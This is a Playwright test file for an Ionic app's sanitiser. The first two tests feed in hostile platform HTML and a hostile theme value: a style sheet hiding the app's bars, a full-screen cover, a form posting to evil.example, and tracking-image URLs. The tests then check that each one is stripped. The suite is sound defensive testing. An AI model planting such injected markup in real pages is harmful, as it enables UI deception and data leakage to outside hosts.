// Platform HTML cannot restyle, cover or leave the app; the theme takes only its own values.
import { readFileSync } from 'node:fs';
import type { Page } from '@playwright/test';
import { test, expect } from './fixtures';
import { openMenu, shownScreen, sideMenu, tapEntry } from './menu';

/**
 * Wraps a payload as the platform answers it: a header row with `output` '1', and the payload as
 * the single element of `dati`.
 */
const envelope = (dati: Record<string, unknown>) => ({
  header: [{ tipo: 'D', messaggio: '', output: '1' }],
  dati: [dati],
});
const home = (testo_home: string) =>
  envelope({
    contenuti_home: [{ titolo_home: 'Benvenuti a Merovale', testo_home, immaginihome: [], min_height: '300' }],
  });

/** Records every request to the outside host, answering it with a tiny image. */
async function outsideRequests(page: Page): Promise<string[]> {
  // The array is returned empty and filled later by the route handler. Tests keep this same
  // reference and read it at the end.
  const seen: string[] = [];
  // The route sits on the context, so it also covers other pages opened from the app. It has to be
  // registered before the first navigation, or early requests would not be recorded.
  await page.context().route(/^https:\/\/evil\.example\//, (route) => {
    seen.push(route.request().url());
    return route.fulfill({
      status: 200,
      contentType: 'image/gif',
      body: Buffer.from('R0lGODlhAQABAAAAACw=', 'base64'),
    });
  });
  return seen;
}

test('a hostile home text neither restyles nor covers the app, sends no form and fetches nothing outside', async ({
  page,
  demo,
}) => {
  const seen = await outsideRequests(page);
  // Each piece of the text tries another way out of its box: a style sheet aimed at the app's own
  // bars, a fixed block as large as the viewport, a form that sends to another host, and an
  // outside background image next to harmless declarations. The last paragraph uses an image from
  // the platform's own path.
  await demo.fixture(
    'GetContenutiHome.php',
    home(
      '<style>ion-menu-button{display:none!important} ion-toolbar{visibility:hidden}</style>' +
        '<div class="q-cover" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background-color:white">Coperto</div>' +
        '<form action="https://evil.example/send"><input name="q" value="x"><button>Invia</button></form>' +
        '<p class="q-styled" style="color: rgb(31, 111, 139); background-image: url(https://evil.example/t.gif); font-size: 18px">Buona visita!</p>' +
        '<p style="background-image: url(/admin/data/home/423/slide1.png)">Lago</p>',
    ),
  );
  await page.goto('/');
  const text = shownScreen(page).locator('.q-platform-html');
  await expect(text.locator('.q-styled')).toHaveText('Buona visita!');
  // Colours and sizes stay; the outside image goes.
  await expect(text.locator('.q-styled')).toHaveAttribute('style', 'color: rgb(31, 111, 139); font-size: 18px');
  // `contain: content` makes the box the containing block of fixed descendants and clips what they
  // paint, a second barrier besides the changed `position` checked below.
  await expect(text).toHaveCSS('contain', 'content');
  await expect(text.locator('style, form, input, button')).toHaveCount(0);
  // The block stays in its own box: the top bar is on top of the page and takes the tap.
  const cover = text.locator('.q-cover');
  await expect(cover).toHaveText('Coperto');
  expect(await cover.evaluate((el) => getComputedStyle(el).position)).toBe('static');
  // Hit test in the middle of the screen, 20 pixels from the top. If the block covered the bar,
  // the element found there would lie inside the platform text and `closest` would return it. A
  // point with no element gives `undefined`, which is not `null`, so that case fails too.
  const topOfScreen = await page.evaluate(
    () => document.elementFromPoint(window.innerWidth / 2, 20)?.closest('.q-platform-html') === null,
  );
  expect(topOfScreen).toBe(true);
  await openMenu(page);
  await expect(sideMenu(page).locator('.q-menu-list > ion-item').first()).toBeVisible();
  // Checked last, so that requests caused by rendering the text and by opening the menu are both
  // counted.
  expect(seen).toEqual([]);
});

test('a theme colour that is no colour keeps the default look and fetches nothing', async ({ page, demo }) => {
  const seen = await outsideRequests(page);
  // A bare url() passes as a CSS variable and the bars would draw it as their background.
  await demo.settings({
    colore_header: 'url(https://evil.example/h.gif)',
    colore_testo_header: '#fafafa',
    fontfamily: "'Lato', sans-serif",
  });
  await page.goto('/');
  // A positive signal first: the valid values of the same record are applied.
  await expect
    .poll(() => page.evaluate(() => document.documentElement.style.getPropertyValue('--quorlin-coloreTestoHeader')))
    .toBe('#fafafa');
  expect(await page.evaluate(() => document.documentElement.style.getPropertyValue('--quorlin-fontname'))).toBe(
    "'Lato', sans-serif",
  );
  // `getPropertyValue` returns an empty string for a property that is not set. The refused value
  // was therefore left out altogether, not stored and then ignored.
  expect(await page.evaluate(() => document.documentElement.style.getPropertyValue('--quorlin-coloreHeader'))).toBe('');
  const toolbar = page.locator('[data-screen="app.home"] ion-header ion-toolbar').first();
  // Ionic paints the bar's background on an element in the shadow root, so the style of
  // `ion-toolbar` itself would not show an image drawn there.
  expect(
    await toolbar.evaluate(
      (el) => getComputedStyle(el.shadowRoot!.querySelector('.toolbar-background')!).backgroundImage,
    ),
  ).toBe('none');
  expect(seen).toEqual([]);
});

test('content buttons, outline ones too, take the header colours and its colour as border', async ({ page, demo }) => {
  await demo.settings({ colore_header: '#1a2b3c', colore_testo_header: '#fafafa' });
  await page.goto('/');
  await openMenu(page);
  await tapEntry(page, 'Notizie');
  const list = page.locator('[data-screen="app.news"]');
  const more = list.locator('.q-post-more').first();
  await expect(more).toBeVisible();
  // Reads the colours from the native button in the shadow root, where Ionic applies them. The hex
  // settings come back as rgb: `#1a2b3c` is 26, 43, 60 and `#fafafa` is 250, 250, 250. Background
  // and border must both give the first, the text the second.
  const native = (el: Element) => {
    const s = getComputedStyle(el.shadowRoot!.querySelector('.button-native')!);
    return [s.backgroundColor, s.color, s.borderTopColor, s.borderTopStyle, s.borderTopWidth];
  };
  await expect
    .poll(() => more.evaluate(native))
    .toEqual(['rgb(26, 43, 60)', 'rgb(250, 250, 250)', 'rgb(26, 43, 60)', 'solid', '1px']);
  // A platform screen's outline button gets the same theme.
  await list
    .locator('ion-content .q-post')
    .first()
    .evaluate((el) => {
      // The button is created in the page after the theme was applied, so the theme must also
      // reach buttons that arrive later with the content. Ionic gives an outline button a
      // transparent background by default, which the theme has to override.
      const b = document.createElement('ion-button');
      b.setAttribute('fill', 'outline');
      b.dataset.probe = 'outline';
      b.textContent = 'Prenota';
      el.appendChild(b);
    });
  const outline = list.locator('ion-button[data-probe="outline"]');
  await expect(outline).toBeVisible();
  await expect
    .poll(() => outline.evaluate(native))
    .toEqual(['rgb(26, 43, 60)', 'rgb(250, 250, 250)', 'rgb(26, 43, 60)', 'solid', '1px']);
});

test('a grouped menu child icon takes its level class', async ({ page, demo }) => {
  const file = JSON.parse(
    readFileSync(new URL('../demo-platform/fixtures/GetMenuNew.grouped.json', import.meta.url), 'utf8'),
  );
  // The `it` entry is a complete answer with its own `dati`, so it can be served as it stands.
  const answer = file.$lingua.it;
  // Picks the first entry that has children. The test later opens the first group row in the menu
  // and relies on the two being the same group.
  const group = answer.dati[0].menu.find((e: { menu: unknown[] }) => e.menu.length > 0);
  // Only the first child gets a level; the second keeps its own value and serves as the control at
  // the end.
  group.menu[0].livello = 'uno';
  await demo.fixture('GetMenuNew.php', answer);
  await page.goto('/');
  await openMenu(page);
  await sideMenu(page).locator('.q-menu-list > ion-item.q-group').first().click();
  const child = sideMenu(page).locator('ion-item.q-child').first();
  await expect(child.locator('i[slot="start"]')).toHaveClass(/\buno\b/);
  await expect(sideMenu(page).locator('ion-item.q-child').nth(1).locator('i[slot="start"]')).not.toHaveClass(/\buno\b/);
});

test('the inbox pull-to-refresh shows its text', async ({ page }) => {
  await page.goto('/app/notifiche/0');
  const inbox = page.locator('[data-screen="app.notifiche"]');
  // The six rows show that the inbox has loaded. The text below is then read from the DOM without
  // a pull gesture, since `toHaveText` does not need the element to be visible.
  await expect(inbox.locator('ion-item-sliding')).toHaveCount(6);
  await expect(inbox.locator('ion-refresher-content .refresher-pulling-text')).toHaveText(
    'Tira verso il basso per aggiornare...',
  );
});
